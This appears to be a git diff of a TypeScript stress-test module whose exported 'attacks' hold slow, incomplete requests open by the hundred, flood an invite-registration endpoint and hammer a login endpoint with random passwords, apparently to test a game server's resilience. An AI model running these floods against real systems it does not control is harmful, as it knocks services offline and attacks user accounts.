@@ -33,13 +33,7 @@ const players = (many: number, house: () => string, act: (player: Visitor) => Pr
   });
 };
 
-const DEAR = [
-  'MyFriend.Recommend',
-  'Report.CeRank',
-  'Prop.ShopCompress',
-  'MySpace.GetStealWords',
-  'Ach.Info',
-];
+const DEAR = ['MyFriend.Recommend', 'Report.CeRank', 'Prop.ShopCompress', 'Account.Info', 'Ach.Info'];
 const askAll = (player: Visitor) => Promise.all(DEAR.map((path) => player.tell(path)));
 
 const minuteOfNoise = () => {
@@ -59,8 +53,12 @@ export const attacks = {
   bodiesWithoutEnd: () =>
     all(1000, () => hold(request('/act_record/', 'Content-Length: 100000\r\n\r\n{', 'POST'), 5000)),
   unreadFilms: () => all(500, () => hold(request('/assets/videos/eyeDefend.mp4', '\r\n'), 5000)),
-  picturesForNobody: () =>
-    all(200, (i) => hold(request(`/assets/imgs/icon/achieve/${i}${Date.now()}.png`, '\r\n'), 50)),
+  codesForNobody: () =>
+    all(200, () => {
+      const wanted = JSON.stringify({ url: `https://play.example/${Math.random()}`, inviter_id: 9001 });
+      const length = `Content-Length: ${wanted.length}\r\n\r\n`;
+      return hold(request('/qrcode/invite_register', length + wanted, 'POST'), 50);
+    }),
   wrongPasswords: () =>
     all(200, () =>
       new Visitor().ask('/ope/api/account_login', { AccountName: 'player', LoginPwd: `${Math.random()}` }),
